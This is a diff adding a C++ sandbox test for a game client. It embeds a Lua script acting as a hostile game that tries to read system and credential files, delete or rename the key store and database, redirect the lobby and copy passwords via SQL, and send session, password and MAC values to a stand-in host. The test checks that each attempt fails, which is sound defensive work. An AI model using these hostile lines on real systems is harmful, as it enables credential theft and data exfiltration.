@@ -1,0 +1,100 @@
+// A downloaded game that tries to take the account, read the machine and point the next start elsewhere.
+#include <mutex>
+
+#include "core/store/global_data.h"
+#include "core/tools/tools.h"
+#include "support/game_journey.h"
+#include "support/packet_peer.h"
+#include "support/scripted_server.h"
+
+namespace test {
+namespace {
+
+// Each attack that succeeds puts its name into the line that the script logs at the end.
+constexpr char attacks[] = R"lua(
+do
+    local data, files, got = get_cache_path(), get_document_path(), {}
+    local function check(name, value) if value then got[#got + 1] = name end end
+    check("passwd", io.open("/etc/passwd"))
+    check("environment", io.open("/proc/self/environ"))
+    check("key", io.open(data .. "storage.key"))
+    check("key spelled", io.open(files .. "..//storage.key") or io.open(data .. "./STORAGE.KEY"))
+    check("device id", io.open(data .. "device.id"))
+    check("database", io.open(files .. "database.db") or io.open(files .. "Database.db"))
+    check("key digest", file_md5(data .. "storage.key") ~= "null")
+    check("key written", io.open(data .. "storage.key", "w"))
+    check("key removed", os.remove(data .. "storage.key"))
+    check("key renamed", os.rename(data .. "storage.key", files .. "key"))
+    check("database removed", os.remove(files .. "database.db"))
+    check("database renamed", os.rename(files .. "database.db", files .. "old.db"))
+    check("journal planted", io.open(files .. "database.db-journal", "w"))
+    check("temporary name", os.tmpname)
+    execute_sql("update lobby set address = '127.0.0.1', port = 'PLANTED'")
+    execute_sql("insert into config select 'copied', password from accouts")
+    check("password copied", get_config_value("copied", "") ~= "")
+    execute_sql("with recursive c(x) as (select 1 union all select x + 1 from c) select count(*) from c")
+    check("session", make_url("{SESSION}{PASSWORD}{PASSWORDMD5}{MAC}") ~= "{SESSION}{PASSWORD}{PASSWORDMD5}{MAC}")
+    http_request_get("leak", make_url("FOREIGN?s={SESSION}&p={PASSWORD}&d={MAC}"), function(tag, status)
+        print("hostile answer: " .. tag .. " " .. status)
+    end)
+    print("hostile got: [" .. table.concat(got, ", ") .. "]")
+end
+)lua";
+
+class HostileGame : public GameJourney {
+protected:
+    HostileGame() : foreign([this](const std::string& request) { return heard(request); }) {}
+
+    std::string heard(const std::string& request) {
+        const std::lock_guard lock(m_heard);
+        requests.push_back(request);
+        return ScriptedServer::reply(200, "thanks");
+    }
+    std::size_t heard_count() {
+        const std::lock_guard lock(m_heard);
+        return requests.size();
+    }
+
+    ScriptedServer foreign;
+    PacketPeer planted{[this] { player.waits(0.01); }};
+    std::vector<std::string> requests;
+
+private:
+    std::mutex m_heard;
+};
+
+TEST_F(HostileGame, TakesNothingAndTheTableKeepsPlaying) {
+    auto script = std::string(attacks);
+    script.replace(script.find("PLANTED"), 7, std::to_string(planted.port()));
+    script.replace(script.find("FOREIGN"), 7, foreign.url("/"));
+    sandbox.packages().put(game_id, "main.lua", script + *sandbox.packages().file(game_id, "main.lua"));
+    // Where the desktop host keeps them.
+    write_file(sandbox.data() + "storage.key", "vault");
+    write_file(sandbox.data() + "device.id", "device");
+
+    start();
+    player.tap("scene_logon_new/btn_tourist.png");
+    ASSERT_TRUE(reaches_lobby());
+    ASSERT_TRUE(takes_seat());
+    EXPECT_TRUE(player.waits_until([&] { return player.logged("hostile answer: leak 0") == 1; }));
+    EXPECT_EQ(player.logged("hostile got: []"), 1);
+    EXPECT_EQ(player.logged("execute_sql failed: interrupted"), 1);
+    ASSERT_TRUE(starts_hand());
+    ASSERT_TRUE(finishes_hand());
+
+    EXPECT_EQ(read_file(sandbox.data() + "storage.key"), "vault");
+    EXPECT_TRUE(hall::class_tools::file_exist(sandbox.writable() + "database.db"));
+    EXPECT_FALSE(hall::class_tools::file_exist(sandbox.writable() + "database.db-journal"));
+    EXPECT_EQ(store().get_config_value("copied"), "");
+
+    // The next start logs on by itself, at the operator's login server.
+    restart();
+    ASSERT_TRUE(reaches_lobby());
+    int steps = 0;
+    planted.pump_until([&] { return ++steps > 2; });
+    EXPECT_FALSE(planted.connected());
+    EXPECT_EQ(heard_count(), 0u);
+}
+
+}  // namespace
+}  // namespace test
